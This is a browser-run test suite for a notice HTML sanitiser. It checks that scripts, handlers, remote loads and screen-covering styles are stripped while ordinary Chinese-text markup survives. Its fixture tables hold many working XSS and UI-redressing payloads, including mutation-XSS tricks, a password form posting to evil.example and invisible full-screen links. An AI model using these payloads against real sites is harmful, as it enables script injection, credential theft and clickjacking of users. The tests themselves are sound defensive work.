// @vitest-environment node
// DOMPurify leans on exact DOM behaviour that the unit tests' simulated document does not have, so the
// sanitiser is tested where it runs: the module is bundled and loaded into Chromium.
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest'
import { fileURLToPath } from 'node:url'
import { build, type Rollup } from 'vite'
import { chromium, type Browser, type Page } from 'playwright-core'
import { chromiumPath } from '../../e2e/env'
import { contentSecurityPolicy } from '../../scripts/securityHeaders'

/**
 * The origin handed to the sanitiser as the service. The port is part of it: the picture table
 * below expects port 9999 of the same host to be turned away.
 */
const SERVICE = 'http://svc.example:8080'
/**
 * A different origin from the service's, so a test can tell whether a path was read against the
 * service or against the page it is shown in: "/ok.png" left as written would be requested from
 * here.
 */
const APP = 'http://app.example'

/**
 * One browser and one page serve nearly all the tests. The page is not reloaded between them, so
 * anything a notice sets on its window lasts into later cases; only the notice's box is replaced.
 */
let browser: Browser
let page: Page
/**
 * Filled by the route handler of each page that `appPage` opens and never emptied by it, so a test
 * that reads the list has to clear it first.
 */
const requested: string[] = []

/**
 * Builds the sanitiser with its imports into a single script, kept in memory. The iife format with
 * a name leaves the module's exports on a global `noticeHtml`, which is how functions evaluated in
 * the page reach `sanitizeNotice`.
 */
async function bundle(): Promise<string> {
  // With `configFile: false` the project's own Vite settings are not read, so the "@" alias has to
  // be given again here. Because `formats` is a list, the result is an array with one output per
  // format.
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    resolve: { alias: { '@': fileURLToPath(new URL('..', import.meta.url)) } },
    build: {
      write: false,
      minify: false,
      lib: {
        entry: fileURLToPath(new URL('./noticeHtml.ts', import.meta.url)),
        formats: ['iife'],
        name: 'noticeHtml',
      },
    },
  })) as Rollup.RollupOutput[]
  // One format was asked for, so there is one output, and its first item is the entry chunk with
  // the bundled code.
  return out[0]!.output[0].code
}

/**
 * Has to be filled before the first `appPage` call: the route handler reads it when the page
 * requests the script.
 */
let code: string

/** The app's page with the sanitiser loaded, under `policy` when one is given. */
async function appPage(policy?: string): Promise<Page> {
  // A page opened straight from the browser gets a context of its own, so the page with a policy
  // and the one without share no state.
  const opened = await browser.newPage()
  // Nothing leaves the machine: the app's page is served here, every other address is only recorded.
  await opened.route('**/*', (route) => {
    // The order of the checks matters. The two addresses that make up the app's page are answered
    // first and stay out of `requested`; whatever gets past them was asked for by a notice or by
    // the browser itself.
    const url = route.request().url()
    if (url === `${APP}/`)
      return route.fulfill({
        contentType: 'text/html',
        headers: policy ? { 'Content-Security-Policy': policy } : {},
        body: '<!doctype html><body><script src="/noticeHtml.js"></script></body>',
      })
    if (url === `${APP}/noticeHtml.js`) return route.fulfill({ contentType: 'text/javascript', body: code })
    // Recorded before it is answered, so requests to the service are listed too and a test has to
    // filter them out.
    requested.push(url)
    // The service has every picture a notice asks it for.
    if (url.startsWith(`${SERVICE}/`))
      return route.fulfill({
        contentType: 'image/svg+xml',
        body: '<svg xmlns="http://www.w3.org/2000/svg"/>',
      })
    // A failed load makes a picture fire its error event. Had `<img src="/missing.png" onerror=…>`
    // come through unchanged, this answer is what would make its handler run.
    return route.fulfill({ status: 404, body: '' })
  })
  // Resolves after the page's load event. The script in the body has run by then, so the
  // `noticeHtml` global exists before any test calls it.
  await opened.goto(`${APP}/`)
  return opened
}

// The steps depend on each other: the page needs the browser, and its script needs the bundle.
// Building and starting a browser can take longer than the usual hook timeout, hence the minute
// allowed.
beforeAll(async () => {
  code = await bundle()
  browser = await chromium.launch({ executablePath: chromiumPath() })
  // No policy here: whatever the sanitiser let through would run or load, and show.
  page = await appPage()
}, 60_000)
// When the bundling or the launch fails, `browser` is still unset; the optional call keeps this
// hook from adding a second error on top of the real one.
afterAll(() => browser?.close())

/**
 * The sanitised notice, written into the app's page as the detail screen does, in a box of a phone's width
 * below where the app bar would be (and without the detail screen's own rules, so the sanitiser alone is
 * what keeps the notice in it).
 */
async function show(html: string, on: Page = page): Promise<string> {
  // The function is sent to the browser as source text and cannot see this module's variables, so
  // the notice and the service's origin travel as arguments.
  return on.evaluate(
    ([html, service]) => {
      const w = window as unknown as { noticeHtml: { sanitizeNotice(h: string, s: string): string } }
      const box = document.createElement('div')
      box.id = 'notice'
      box.style.width = '375px'
      box.style.marginTop = '46px'
      // The new box already has the same id but is not in the document yet, so this lookup finds
      // the previous notice. Removing it first keeps `#notice` unique for the selectors used
      // later.
      document.getElementById('notice')?.remove()
      document.body.appendChild(box)
      // The box is already attached at this point, so the markup is laid out and starts loading
      // its pictures as soon as it is written.
      box.innerHTML = w.noticeHtml.sanitizeNotice(html, service)
      // This is the browser's serialisation of what it parsed, not the sanitiser's own string.
      // Expected texts must therefore be in serialised form, with `<rect></rect>` rather than
      // `<rect/>`.
      return box.innerHTML
    },
    [html, SERVICE] as const,
  )
}

/** Every trace left in the shown notice of something that could run, load from elsewhere or restyle the app. */
async function activeParts(): Promise<string[]> {
  // Looks at the shared page only, so it has to follow a `show` that used the default page. An
  // attribute may be listed more than once; the tests just expect an empty list.
  return page.evaluate((service) => {
    const found: string[] = []
    const tags = [
      'script',
      'iframe',
      'frame',
      'object',
      'embed',
      'style',
      'form',
      'base',
      'meta',
      'link',
      'input',
    ]
    for (const el of document.querySelectorAll('#notice *')) {
      if (tags.includes(el.localName)) found.push(`<${el.localName}>`)
      for (const attr of el.attributes) {
        // Covers the attributes that are active by name whatever they hold: event handlers,
        // `action`, `formaction` and `srcdoc`. A surviving `<button formaction="x">` would be
        // listed as "button[formaction]".
        if (/^on|^(form)?action$|^srcdoc$/i.test(attr.name)) found.push(`${el.localName}[${attr.name}]`)
        // Leading blanks and capitals are allowed for, so "  JaVaScRiPt:alert(1)" is found as
        // well.
        if (/^\s*(javascript|vbscript|data):/i.test(attr.value)) found.push(`${el.localName}[${attr.name}]`)
        // Any backslash counts, because a CSS escape can spell `url` without writing it out. Link
        // attributes are exempt, since an ordinary address may contain such text.
        if (/expression|url\s*\(|\\/i.test(attr.value) && !/href$/.test(attr.name))
          found.push(`${el.localName}[${attr.name}]`)
        // These are fetched without a tap. An `href` counts on anything but a link, which takes in
        // `xlink:href` and SVG's `image` and `use`; a link's address is only followed when tapped.
        const resource =
          /^(src|poster|srcset)$/.test(attr.name) || (/href$/.test(attr.name) && el.localName !== 'a')
        // The attribute is compared as written, so a relative "/ok.png" is reported too: the
        // sanitiser has to write out the full address. The closing slash keeps a longer port that
        // begins with the same digits from matching.
        if (resource && !attr.value.startsWith(`${service}/`)) found.push(`${el.localName}[${attr.name}]`)
      }
    }
    return found
  }, SERVICE)
}

/**
 * The flag that the scripts and handlers in the hostile notices set. Nothing resets it, so once
 * one of them has run, the cases after it fail as well.
 */
const probe = () => page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran === true)
/**
 * Reads the first match inside the notice. The result is null both when the attribute is absent
 * and when no element matches.
 */
const attribute = (selector: string, name: string) =>
  page.evaluate(([s, n]) => document.querySelector(`#notice ${s}`)?.getAttribute(n) ?? null, [
    selector,
    name,
  ] as const)

// Ways a notice could run script, load from elsewhere or restyle the app.
const ACTIVE: [string, string][] = [
  ['a script', '<p>正文</p><script>window.__ran = true</script>'],
  ['a script in capitals from elsewhere', '<SCRIPT SRC="http://evil.example/x.js"></SCRIPT><p>正文</p>'],
  [
    'an event handler on a broken picture',
    '<p>正文</p><img src="/missing.png" onerror="window.__ran = true">',
  ],
  ['handlers on any element', '<div onclick="window.__ran = true" onmouseover="x()">正文</div>'],
  ['a javascript: link', '<a href="javascript:window.__ran = true">点击</a>'],
  [
    'an obfuscated javascript: link',
    '<a href="  JaVaScRiPt:alert(1)">一</a><a href="java&#x09;script:alert(1)">二</a>',
  ],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">点击</a>'],
  [
    'an iframe',
    '<iframe src="http://evil.example/"></iframe><iframe srcdoc="<script>parent.__ran = true</script>"></iframe>',
  ],
  [
    'an object and an embed',
    '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/x.swf">',
  ],
  ['a style sheet', '<p>正文</p><style>body { display: none }</style>'],
  ['a style expression', '<p style="width: expression(alert(1))">正文</p>'],
  ['a style background from elsewhere', '<p style="background: url(http://evil.example/t.gif)">正文</p>'],
  ['an SVG with a script', '<svg><script>window.__ran = true</script><circle r="4"/></svg>'],
  ['an SVG with a handler', '<svg onload="window.__ran = true"><circle r="4"/></svg>'],
  ['an SVG link to javascript:', '<svg><a xlink:href="javascript:alert(1)"><text>点</text></a></svg>'],
  [
    'an SVG animation that sets a link',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>点</text></a></svg>',
  ],
  [
    'an SVG picture from elsewhere',
    '<svg><image href="http://evil.example/x.svg"/><use href="http://evil.example/s.svg#a"/></svg>',
  ],
  [
    'a form',
    '<form action="http://evil.example/"><input name="password"><button formaction="x">提交</button></form>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=http://evil.example/">'],
  ['a base element', '<base href="http://evil.example/"><a href="/x">链接</a>'],
  ['a script hidden in a comment trick', '<!--<img src="--><img src=x onerror=window.__ran=true>-->'],
  [
    'SVG paint and effects from elsewhere',
    '<svg><rect width="40" height="40" fill="url(http://evil.example/p.svg#g)" stroke="url(//evil.example/s.svg#s)"' +
      ' filter="url(http://evil.example/f.svg#f)" mask="url(http://evil.example/m.svg#m)"' +
      ' clip-path="URL( http://evil.example/c.svg#c )" marker-start="url(http://evil.example/k.svg#k)"/></svg>',
  ],
  [
    'an SVG reference written with a CSS escape',
    '<svg><rect width="40" height="40" fill="\\75rl(http://evil.example/e.svg#e)"/></svg>',
  ],
  [
    'mutation through noscript',
    '<noscript><p title="</noscript><img src=x onerror=window.__ran=true>"></noscript>',
  ],
]

describe('sanitizeNotice', () => {
  it.each(ACTIVE)('should leave nothing active of %s', async (_, html) => {
    await show(html)
    // Checks what is left in the markup, while the flag below checks what actually ran; a leftover
    // that needs a tap or a hover shows up only here.
    expect(await activeParts()).toEqual([])
    // give a broken picture's handler the chance to run, had it survived
    await page.waitForTimeout(50)
    expect(await probe()).toBe(false)
  })

  it('should never fetch anything but the service', async () => {
    // Emptied in place, because the route handlers push to this same array and earlier notices
    // have already added to it.
    requested.length = 0
    await show(
      '<img src="http://evil.example/a.png"><img src="/ok.png"><video poster="http://evil.example/p.png"></video>' +
        '<img src="/b.png" srcset="http://evil.example/b.png 2x"><p style="background:url(http://evil.example/c)">x</p>',
    )
    // Pictures are requested after the markup is written, not during it, so the list is read only
    // once they have had time to reach the route handler.
    await page.waitForTimeout(100)
    // A path read against the app would show up here as well: "/ok.png" has to be requested from
    // the service, not from the page's own origin.
    expect(requested.filter((u) => !u.startsWith(`${SERVICE}/`))).toEqual([])
  })

  it('should keep the text and the ordinary markup', async () => {
    const html = await show('<h2>一、要求</h2><p>不少于<strong>125 克</strong></p><ul><li>冷藏</li></ul>')
    // An exact comparison, so the sanitiser may neither add an attribute nor wrap or reorder
    // ordinary markup.
    expect(html).toBe('<h2>一、要求</h2><p>不少于<strong>125 克</strong></p><ul><li>冷藏</li></ul>')
  })

  it.each([
    ['an address on the service', `${SERVICE}/profile/notice/a.svg`, `${SERVICE}/profile/notice/a.svg`],
    ['a path of the service', '/profile/notice/a.svg', `${SERVICE}/profile/notice/a.svg`],
    ['another host', 'http://evil.example/track.gif', null],
    ['another port of the same host', 'http://svc.example:9999/a.png', null],
    ['the app itself', `${APP}/images/banner.jpg`, null],
    ['a data address', 'data:image/png;base64,iVBORw0KGgo=', null],
    ['a protocol-relative address elsewhere', '//evil.example/a.png', null],
  ])('should load a picture from %s only when it is the service', async (_, src, expected) => {
    await show(`<img src="${src}" alt="图">`)
    // A null in the table means the address was taken off; a path comes back as a full address on
    // the service.
    expect(await attribute('img', 'src')).toBe(expected)
  })

  it.each([
    ['a web address', 'https://www.samr.gov.cn/', 'https://www.samr.gov.cn/'],
    ['a path, read against the service', '/help.html', `${SERVICE}/help.html`],
    ['a mail address', 'mailto:help@example.com', 'mailto:help@example.com'],
  ])('should open %s outside the app', async (_, href, expected) => {
    // The notice asks for `_self`, so the checks below show that the sanitiser overrides a target
    // already there rather than only filling in an absent one.
    await show(`<a href="${href}" target="_self">链接</a>`)
    expect(await attribute('a', 'href')).toBe(expected)
    expect(await attribute('a', 'target')).toBe('_blank')
    // With these two values the opened page gets no handle on the app's window and is not told
    // which address it came from.
    expect(await attribute('a', 'rel')).toBe('noopener noreferrer')
  })

  it('should make a link into the app itself plain text', async () => {
    // The element stays but loses its `href`, and without one an `a` is not a link. The exact text
    // also shows that no `target` or `rel` is added to it.
    expect(await show(`<a href="${APP}/login">登录</a>`)).toBe('<a>登录</a>')
  })

  // A link in a picture navigates like one in the text; drawn over the whole picture, one tap would follow it.
  it.each([
    ['href', 'https://evil.example/login', 'https://evil.example/login'],
    ['xlink:href', 'https://evil.example/login', 'https://evil.example/login'],
    ['href', '/help.html', `${SERVICE}/help.html`],
    ['xlink:href', '/help.html', `${SERVICE}/help.html`],
  ])('should open an SVG link given as %s to %s outside the app', async (name, href, expected) => {
    await show(
      `<svg width="200" height="100"><a ${name}="${href}" target="_self"><rect width="200" height="100"/></a></svg>`,
    )
    // Read back under the name it was given, since SVG accepts both spellings and each has to be
    // rewritten where it stands.
    expect(await attribute('svg a', name)).toBe(expected)
    expect(await attribute('svg a', 'target')).toBe('_blank')
    expect(await attribute('svg a', 'rel')).toBe('noopener noreferrer')
  })

  it.each(['href', 'xlink:href'])('should make an SVG %s into the app itself no link', async (name) => {
    await show(`<svg><a ${name}="${APP}/login"><text y="10">登录</text></a></svg>`)
    expect(await attribute('svg a', name)).toBeNull()
  })

  it('should keep a harmless inline style', async () => {
    await show('<p style="color: red; text-align: center">正文</p>')
    // The style comes back character for character, without the closing semicolon the browser's
    // own style serialisation would add.
    expect(await attribute('p', 'style')).toBe('color: red; text-align: center')
  })

  it.each([
    ['absent', undefined],
    ['empty', ''],
  ])('should give an empty text for content that is %s', async (_, html) => {
    // Calls the sanitiser directly, because `show` takes only a string. Undefined crosses into the
    // page as null and is turned back there; the empty string passes both `??` steps unchanged.
    const out = await page.evaluate(
      ([h, s]) =>
        (
          window as unknown as { noticeHtml: { sanitizeNotice(h?: string, s?: string): string } }
        ).noticeHtml.sanitizeNotice(h ?? undefined, s),
      [html ?? null, SERVICE] as const,
    )
    expect(out).toBe('')
  })
})

// Ways a notice could take over the screen: cover the app (its back arrow included), move out of its box, or
// grow past it.
const TAKEOVERS: [string, string][] = [
  [
    'a fixed overlay above everything',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">假的页面</div>',
  ],
  [
    'an absolute overlay',
    '<div style="position:absolute;top:-46px;left:0;width:100vw;height:100vh;z-index:10">盖住</div>',
  ],
  ['a sticky bar', '<div style="position:sticky;top:0;z-index:99">置顶</div>'],
  ['a relative offset', '<p style="position:relative;top:-500px;left:-500px">偏移</p>'],
  ['negative margins', '<p style="margin:-300px 0 0 -100px">上移</p><p style="margin-top:-20em">再上移</p>'],
  [
    'transforms',
    '<p style="transform:translateY(-400px) scale(5)">移走</p><p style="translate:0 -400px;rotate:10deg;scale:4">新写法</p>',
  ],
  [
    'huge sizes in a style',
    '<div style="width:5000px;min-width:100vw;height:5000px;font-size:900px;padding:3000px;line-height:90em;letter-spacing:200px">大</div>',
  ],
  [
    'huge sizes as attributes',
    '<table width="5000" height="5000"><tr><td width="5000">表</td></tr></table><svg width="5000" height="5000"><circle cx="10" cy="10" r="4"/></svg><img src="/a.png" width="5000" height="5000" alt="图">',
  ],
  [
    'sizes relative to the screen',
    '<p style="font-size:30vw;padding-left:50vw;text-indent:calc(100vw + 10px)">屏幕</p>',
  ],
  [
    'an invisible full-screen link',
    '<a href="https://evil.example/" style="position:fixed;inset:0;display:block;opacity:0;z-index:9999">看不见</a>',
  ],
  ['a float pulled out', '<p style="float:left;margin-left:-2000px;width:3000px">浮动</p>'],
  ['huge MathML spaces', '<math><mspace width="5000px" height="3000px" depth="3000px"/></math><p>后文</p>'],
  [
    'a huge MathML text size',
    '<math><mstyle mathsize="900px"><mi>x</mi></mstyle></math><math><mi mathsize="5000%">y</mi></math>' +
      '<math><mstyle scriptlevel="-12"><mi>w</mi></mstyle></math>',
  ],
  [
    'MathML padding that moves its content',
    '<p>前文</p><math><mpadded voffset="-600px" lspace="-2000px" width="5000px" height="3000px" depth="3000px"><mi>z</mi></mpadded></math>',
  ],
  [
    'an outer SVG transform',
    '<p>前文</p><svg viewBox="0 0 10 10" transform="translate(-300 -400) scale(6)"><rect width="10" height="10"/></svg>',
  ],
]

/** Everything in the shown notice that is out of the flow, stacked, moved, hidden or past its box. */
async function takeovers(on: Page = page): Promise<string[]> {
  // Judges the result by computed style and measured position, so it makes no difference whether a
  // size or an offset came from a style, an attribute or a MathML element.
  return on.evaluate(() => {
    // Measured in the same viewport coordinates as the elements below. An untouched fixed overlay
    // would start at 0 while the box starts at 46, and so be listed as outside it.
    const box = document.getElementById('notice')!.getBoundingClientRect()
    const found: string[] = []
    for (const el of document.querySelectorAll('#notice *')) {
      const style = getComputedStyle(el)
      const rect = el.getBoundingClientRect()
      const name = el.localName
      // Even `relative` without an offset is reported: a notice is expected to hold unpositioned
      // elements only.
      if (style.position !== 'static') found.push(`${name}: position ${style.position}`)
      if (style.zIndex !== 'auto') found.push(`${name}: z-index ${style.zIndex}`)
      // The last three are CSS properties in their own right and do not show in the computed
      // `transform`, so each is checked by itself.
      for (const moving of ['transform', 'translate', 'rotate', 'scale'] as const)
        if (style[moving] !== 'none') found.push(`${name}: ${moving}`)
      if (style.float !== 'none') found.push(`${name}: float`)
      if (style.opacity !== '1') found.push(`${name}: opacity ${style.opacity}`)
      // Half a pixel is allowed for rounding in the layout. The bottom edge is left out because
      // the box has no fixed height and grows with its content.
      if (rect.left < box.left - 0.5 || rect.right > box.right + 0.5 || rect.top < box.top - 0.5)
        found.push(`${name}: outside the box`)
      // The height of the design frame in theme/scale, as the box's 375 is its width. It limits
      // each element by itself; a notice of many short paragraphs may be longer.
      if (rect.height > 812) found.push(`${name}: taller than the screen`)
    }
    return found
  })
}

describe('a hostile notice on the screen', () => {
  it.each(TAKEOVERS)('should keep %s in the flow, inside its box, under the app', async (_, html) => {
    await show(html)
    // A failure lists its reasons, such as "div: position fixed" for the first overlay.
    expect(await takeovers()).toEqual([])
  })

  it.each([
    ['text styles', 'color: rgb(255, 0, 0); background-color: yellow; font-weight: bold; font-style: italic'],
    ['readable sizes', 'font-size: 18px; line-height: 1.8; text-indent: 2em; padding-left: 12px'],
    ['alignment and decoration', 'text-align: justify; text-decoration-line: underline'],
  ])('should keep %s an editor writes', async (_, style) => {
    await show(`<p style="${style}">正文</p>`)
    // The exact text is expected, so neither the order of the declarations nor their values may
    // change.
    expect(await attribute('p', 'style')).toBe(style)
  })

  it("should keep a formula's ordinary sizes and a picture's own colours and moves", async () => {
    // The same attributes as in the hostile formulas, here at ordinary values: the sanitiser has
    // to go by the size, not drop the attribute altogether. Each element has a written closing tag
    // because the result is compared in serialised form.
    const formula =
      '<math><mstyle mathsize="1.2em" scriptlevel="1"><mi>m</mi><mspace width="0.5em" height="1em" depth="4px"></mspace>' +
      '<mpadded lspace="2px" voffset="3px"><mn>125</mn></mpadded></mstyle></math>'
    // The transform sits on a group inside the picture, where it moves only the drawing; the
    // hostile case puts one on the outer `svg`, which moves the whole picture.
    const picture =
      '<svg viewBox="0 0 20 20"><g transform="translate(2 2)"><rect width="8" height="8" fill="#1989fa" stroke="red"></rect></g></svg>'
    expect(await show(formula + picture)).toBe(formula + picture)
  })
})

describe("a notice parsed under the app's content security policy", () => {
  let strict: Page
  // Shared by both tests below and filled by the listener for as long as the page is open, so the
  // second test has to empty it.
  const errors: string[] = []
  // Runs after the file's outer hook, so the bundle and the browser this page needs are ready.
  beforeAll(async () => {
    strict = await appPage(contentSecurityPolicy([SERVICE], 'header'))
    strict.on('console', (message) => {
      // Chromium reports what a policy refuses as a console error, so violations and ordinary
      // script errors end up in the same list.
      if (message.type() === 'error') errors.push(message.text())
    })
  })

  it('should raise no violation and no console error for any of the hostile notices', async () => {
    // Run one after another in the same page, so a report in the list does not say which notice
    // caused it.
    for (const [, html] of [...ACTIVE, ...TAKEOVERS]) await show(html, strict)
    // The last word: one inline handler the page itself parses, which the policy reports. Every report the
    // notices caused would come before it.
    await strict.evaluate(() => {
      // The element is never attached, yet parsing a handler in the page's own document is enough
      // for a report. The sanitiser must therefore not parse a raw notice this way, even if it
      // cleans the result afterwards.
      document.createElement('div').innerHTML = '<i onclick="void 0"></i>'
    })
    // Console messages reach the test some time after the page logs them, so the list is polled
    // until the deliberate report arrives. If no policy were in force there would be none, and the
    // wait would fail.
    await vi.waitFor(() => expect(errors.length).toBeGreaterThan(0), { timeout: 5000 })
    // Exactly one entry: anything a notice had caused would stand before the deliberate report and
    // make the list longer.
    expect(errors).toEqual([expect.stringContaining('inline event handler')])
    expect(errors[0]).toContain('inline event handler')
  })

  it('should report nothing for a picture that names paints and effects elsewhere, once it has had time to load them', async () => {
    // The deliberate report of the test before is still in the list and would end the wait below
    // too early.
    errors.length = 0
    await show(
      '<svg><rect width="40" height="40" fill="url(http://evil.example/p.svg#g)" filter="url(http://evil.example/f.svg#f)"' +
        ' mask="url(http://evil.example/m.svg#m)" clip-path="url(http://evil.example/c.svg#c)"/></svg>',
      strict,
    )
    // what the picture asked for is fetched (and refused) in the moments after it shows
    await strict.waitForTimeout(500)
    // Provoked only after the pause, so reports of refused loads come before it and the
    // single-entry check below would see them.
    await strict.evaluate(() => {
      document.createElement('div').innerHTML = '<i onclick="void 0"></i>'
    })
    await vi.waitFor(() => expect(errors.length).toBeGreaterThan(0), { timeout: 5000 })
    expect(errors).toEqual([expect.stringContaining('inline event handler')])
  })
})
